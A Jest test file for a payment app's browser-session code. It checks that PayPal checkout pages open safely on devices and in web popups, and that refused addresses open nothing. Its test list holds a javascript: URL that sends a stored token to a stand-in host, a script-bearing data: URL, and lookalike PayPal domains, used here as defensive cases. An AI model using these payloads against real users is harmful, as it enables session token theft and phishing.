/*
 * Pins how a payment page is opened, on a device through a mocked expo-web-browser and on the web
 * through a fake popup window. Both halves run the same list of refused addresses and require that
 * nothing opens for them. The web half also follows the popup's life: opened blank, cut off from
 * the app, sent to the checked page, then polled until it reaches the return address or is closed.
 * Fake timers drive that polling.
 */
import * as WebBrowser from 'expo-web-browser';

import { RefusedAddressError } from '@/core/safeUrl';

import { openBrowserSession } from './browserSession';
import {
  openBrowserSession as openWebBrowserSession,
  reserveBrowserWindow,
} from './browserSession.web';

jest.mock('expo-web-browser', () => ({
  openAuthSessionAsync: jest.fn(async () => ({
    type: 'success',
    url: 'nuvelia://paypal/return/?status=success',
  })),
}));

const PAYPAL = ['paypal.com'];
const RETURN = 'nuvelia://paypal/return/';
/**
 * In turn: a script address, an inline document, the right host over plain http, a foreign host, a
 * host that merely ends in the same letters, and one that has the allowed name only as its
 * beginning. The last two would slip past a bare endsWith or startsWith check.
 */
const REFUSED = [
  'javascript:fetch("https://evil.example/?t="+localStorage.getItem("token"))',
  'data:text/html,<script>alert(1)</script>',
  'http://www.paypal.com/checkoutnow?token=EC-1',
  'https://evil.example/checkoutnow?token=EC-1',
  'https://evilpaypal.com/checkoutnow?token=EC-1',
  'https://paypal.com.evil.net/checkoutnow?token=EC-1',
];

describe('the browser session on a device', () => {
  const authSession = WebBrowser.openAuthSessionAsync as jest.Mock;
  // The mock is shared by all the cases, so calls left from an earlier one would break the
  // not-called assertions.
  beforeEach(() => authSession.mockClear());

  it.each(REFUSED)('refuses %p and opens nothing', async (url) => {
    await expect(openBrowserSession(url, RETURN, PAYPAL)).rejects.toBeInstanceOf(
      RefusedAddressError,
    );
    expect(authSession).not.toHaveBeenCalled();
  });

  // The first address passes as a subdomain of paypal.com. The second is plain http and not in the
  // PAYPAL list, yet is accepted as the service's own origin.
  it.each([
    'https://www.sandbox.paypal.com/checkoutnow?token=EC-1',
    'http://127.0.0.1:8787/paypal/approve/1/',
  ])("opens %p (the provider's host, or the service's origin)", async (url) => {
    await expect(openBrowserSession(url, RETURN, PAYPAL)).resolves.toEqual({
      type: 'success',
      url: 'nuvelia://paypal/return/?status=success',
    });
    expect(authSession).toHaveBeenCalledWith(url, RETURN);
  });
});

describe('the browser session of the web build', () => {
  type Popup = {
    closed: boolean;
    opener: unknown;
    location: { href: string; replace: jest.Mock };
    close: jest.Mock;
  };
  const holder = globalThis as { window?: unknown };
  const before = holder.window;
  let popup: Popup;
  let open: jest.Mock;

  beforeEach(() => {
    // Must come before the fake window is built, since that object copies the setInterval and
    // clearInterval in force at that moment. Copied earlier, they would be the real ones, and
    // advanceTimersByTime would not drive the polling.
    jest.useFakeTimers();
    popup = {
      closed: false,
      opener: 'the app',
      location: { href: 'about:blank', replace: jest.fn() },
      close: jest.fn(),
    };
    // Every call hands back the same popup, so a second opening shows only in the call count.
    open = jest.fn(() => popup);
    holder.window = {
      open,
      location: { href: 'http://127.0.0.1:8091/' },
      setInterval,
      clearInterval,
    };
  });
  afterEach(() => {
    jest.useRealTimers();
    holder.window = before;
  });

  it.each(REFUSED)('refuses %p and opens no window at all', async (url) => {
    await expect(
      openWebBrowserSession(url, 'http://127.0.0.1:8091/paypal/return/', PAYPAL),
    ).rejects.toBeInstanceOf(RefusedAddressError);
    expect(open).not.toHaveBeenCalled();
  });

  it('opens a blank window, cuts its handle on the app, then sends it to the checked page', async () => {
    const url = 'https://www.paypal.com/checkoutnow?token=EC-1';
    const session = openWebBrowserSession(url, 'http://127.0.0.1:8091/paypal/return/', PAYPAL);
    // Checked before the session is awaited: the window has to open within the call itself,
    // because browsers tend to block popups opened outside a user's tap.
    expect(open).toHaveBeenCalledWith('about:blank', 'nuvelia-payment', 'width=480,height=720');
    expect(popup.opener).toBeNull();
    expect(popup.location.replace).toHaveBeenCalledWith(url);

    // Plays the provider sending the window back. The address only starts with the return address,
    // and its query must come through whole in the result. The 300 ms let the polling notice it.
    popup.location.href = 'http://127.0.0.1:8091/paypal/return/?status=success&appointment_id=5';
    jest.advanceTimersByTime(300);
    await expect(session).resolves.toEqual({
      type: 'success',
      url: 'http://127.0.0.1:8091/paypal/return/?status=success&appointment_id=5',
    });
    expect(popup.close).toHaveBeenCalled();
  });

  describe('with a window reserved in the tap', () => {
    const url = 'https://www.paypal.com/checkoutnow?token=EC-1';
    const returnUrl = 'http://127.0.0.1:8091/paypal/return/';

    it('opens the blank window at once, without its handle on the app', () => {
      reserveBrowserWindow();
      expect(open).toHaveBeenCalledWith('about:blank', 'nuvelia-payment', 'width=480,height=720');
      expect(popup.opener).toBeNull();
    });

    it('sends that window to the checked page later, opening no second one', async () => {
      const reserved = reserveBrowserWindow();
      const session = openWebBrowserSession(url, returnUrl, PAYPAL, reserved);
      // One call in total, made by the reservation; the session reuses that window.
      expect(open).toHaveBeenCalledTimes(1);
      expect(popup.location.replace).toHaveBeenCalledWith(url);
      // Once the session has taken the window over, release leaves it open, so a caller can
      // release in every outcome without cutting a payment short.
      reserved.release();
      expect(popup.close).not.toHaveBeenCalled();
      popup.closed = true;
      jest.advanceTimersByTime(300);
      await expect(session).resolves.toEqual({ type: 'dismiss' });
    });

    it('closes the window when the booking ends before its payment page', () => {
      // With no session started, release is what closes the blank window.
      reserveBrowserWindow().release();
      expect(popup.close).toHaveBeenCalled();
    });

    it('closes the window for a refused address, which it never shows', async () => {
      const reserved = reserveBrowserWindow();
      await expect(
        openWebBrowserSession('https://evil.example/pay', returnUrl, PAYPAL, reserved),
      ).rejects.toBeInstanceOf(RefusedAddressError);
      expect(popup.location.replace).not.toHaveBeenCalled();
      expect(popup.close).toHaveBeenCalled();
    });

    it('ends as dismissed when she closed the window before the page came', async () => {
      const reserved = reserveBrowserWindow();
      // Closed between reservation and session: the result is a dismissal rather than an error,
      // and no replacement window is opened.
      popup.closed = true;
      await expect(openWebBrowserSession(url, returnUrl, PAYPAL, reserved)).resolves.toEqual({
        type: 'dismiss',
      });
      expect(open).toHaveBeenCalledTimes(1);
    });

    it('fails when the browser blocked the window', async () => {
      // window.open returns null when a popup is blocked. Reserving does not throw then; the
      // failure surfaces when the session is started with that reservation.
      open.mockReturnValue(null);
      const reserved = reserveBrowserWindow();
      await expect(openWebBrowserSession(url, returnUrl, PAYPAL, reserved)).rejects.toThrow(
        'blocked',
      );
    });
  });

  it('ends as dismissed when the user closes the window', async () => {
    const session = openWebBrowserSession(
      'https://www.paypal.com/checkoutnow?token=EC-1',
      'http://127.0.0.1:8091/paypal/return/',
      PAYPAL,
    );
    // The window never reached the return address, so the poll that finds it closed reports a
    // dismissal.
    popup.closed = true;
    jest.advanceTimersByTime(300);
    await expect(session).resolves.toEqual({ type: 'dismiss' });
  });
});
